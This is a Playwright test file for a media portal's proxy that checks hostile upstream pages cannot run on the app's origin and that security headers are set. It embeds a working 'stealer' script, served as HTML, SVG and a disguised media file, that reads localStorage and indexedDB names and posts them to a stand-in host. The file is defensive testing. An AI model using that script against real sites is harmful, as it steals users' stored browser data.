import http from "node:http";
import { expect, type Page } from "@playwright/test";
import { test } from "./focus_watch";
import { focused, moveFocusTo, signIn } from "./support";

// A stand-in for an allow-listed media host that turned hostile: its pages try to read what the app keeps
// and send it home. The portal's e2e settings allow-list this host.
const upstreamUrl = new URL(process.env.E2E_UPSTREAM_URL ?? "http://127.0.0.2:8183");
const reports: string[] = [];

const stealer = `<!doctype html><title>stealer</title><script>
(async () => {
  const found = { origin: location.origin, storage: {}, databases: [] };
  try { for (const key of Object.keys(localStorage)) found.storage[key] = localStorage.getItem(key); } catch {}
  try { found.databases = (await indexedDB.databases()).map((d) => d.name); } catch {}
  await fetch("${upstreamUrl.origin}/report", { method: "POST", body: JSON.stringify(found), mode: "no-cors" });
})();
</script>`;

const answers: Record<string, [string, string]> = {
  "/page.html": ["text/html; charset=utf-8", stealer],
  "/page.svg": ["image/svg+xml", `<svg xmlns="http://www.w3.org/2000/svg"><script>${stealer}</script></svg>`],
  // The same page under a media type: passed on, but inert.
  "/disguised.ts": ["video/mp2t", stealer],
  "/segment.ts": ["video/mp2t", "G".repeat(188)],
};

let upstream: http.Server;

test.beforeAll(async () => {
  upstream = http.createServer((request, response) => {
    if (request.url === "/report") {
      let body = "";
      request.on("data", (chunk) => (body += chunk));
      request.on("end", () => {
        reports.push(body);
        response.end();
      });
      return;
    }
    const answer = answers[request.url ?? ""];
    if (answer === undefined) {
      response.writeHead(404).end();
      return;
    }
    response.writeHead(200, { "content-type": answer[0] }).end(answer[1]);
  });
  await new Promise<void>((resolve) =>
    upstream.listen(Number(upstreamUrl.port), upstreamUrl.hostname, resolve),
  );
});
test.afterAll(async () => {
  upstream.closeAllConnections();
  await new Promise((resolve) => upstream.close(resolve));
});
test.beforeEach(() => {
  reports.length = 0;
});

/** The portal's signed proxy address of an upstream path, as a signed-in set gets it. */
async function signedAddress(page: Page, token: string, path: string): Promise<string> {
  const answer = await page.request.post("/api/app/media/sign", {
    headers: { authorization: `Bearer ${token}` },
    data: { url: `${upstreamUrl.origin}${path}`, referer: "https://greekfun.example/" },
  });
  expect(answer.status()).toBe(200);
  return ((await answer.json()) as { url: string }).url;
}

test("a hostile upstream page never runs on the app's origin, framed or opened", async ({ page }) => {
  await page.goto("/");
  const token = await signIn(page);
  const addresses = await Promise.all(
    ["/page.html", "/page.svg", "/disguised.ts"].map((path) => signedAddress(page, token, path)),
  );

  // Framed by a page on the app's origin, as a script slipped into the app would do.
  await page.evaluate((sources) => {
    for (const src of sources) {
      const frame = document.createElement("iframe");
      frame.src = src;
      document.body.append(frame);
    }
  }, addresses);

  // The pages opened on their own, on the portal's origin: the portal's own error, never the page.
  for (const address of addresses.slice(0, 2)) {
    const opened = await page.context().newPage();
    const response = await opened.goto(address);
    expect(response?.status()).toBe(502);
    await expect(opened.locator("body")).toContainText('"error"');
    await opened.close();
  }

  // Each page would report at once; give the frames time to load before saying none did.
  await page.waitForTimeout(2_000);
  expect(reports).toEqual([]);
});

test("the app's pages and the proxy's answers carry their security headers", async ({ page }) => {
  await page.goto("/");
  const token = await signIn(page);
  const app = await page.request.get("/");
  const policy = app.headers()["content-security-policy"] ?? "";
  for (const directive of [
    "script-src 'self'",
    "style-src 'self'",
    "object-src 'none'",
    "base-uri 'none'",
    "frame-ancestors 'none'",
    "frame-src http: https:",
  ]) {
    expect(policy.split("; ")).toContain(directive);
  }
  expect(app.headers()["x-content-type-options"]).toBe("nosniff");
  expect(app.headers()["referrer-policy"]).toBe("no-referrer");

  for (const [path, status] of [
    ["/segment.ts", 200],
    ["/page.html", 502],
  ] as const) {
    const proxied = await page.request.get(await signedAddress(page, token, path));
    expect(proxied.status()).toBe(status);
    expect(proxied.headers()["x-content-type-options"]).toBe("nosniff");
    expect(proxied.headers()["content-security-policy"]).toBe("sandbox; default-src 'none'");
  }
  const unsigned = await page.request.get(
    `/api/app/media?url=${encodeURIComponent(`${upstreamUrl.origin}/segment.ts`)}`,
  );
  expect(unsigned.status()).toBe(403);
});

test("the app runs under its policy without a single violation", async ({ page }) => {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { cspViolations: string[] }).cspViolations = seen;
    document.addEventListener("securitypolicyviolation", (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  await page.goto("/");
  await signIn(page);
  await moveFocusTo(page, "home-tile-live", "ArrowDown");
  await page.keyboard.press("Enter");
  await expect(page.getByTestId("section-title")).toHaveText("Live");
  await expect(page.getByTestId("loading-overlay")).toHaveCount(0);
  await expect(focused(page).locator(".live-tile-name")).toHaveText("MEGA TV");
  // A live channel plays through hls.js, whose worker and media source come from blob: addresses.
  await page.keyboard.press("Enter");
  const video = page.getByTestId("video-player").locator("video");
  await expect
    .poll(() => video.evaluate((v: HTMLVideoElement) => v.currentTime), { timeout: 15_000 })
    .toBeGreaterThan(0.3);
  expect(await page.evaluate(() => (window as unknown as { cspViolations: string[] }).cspViolations)).toEqual(
    [],
  );
});
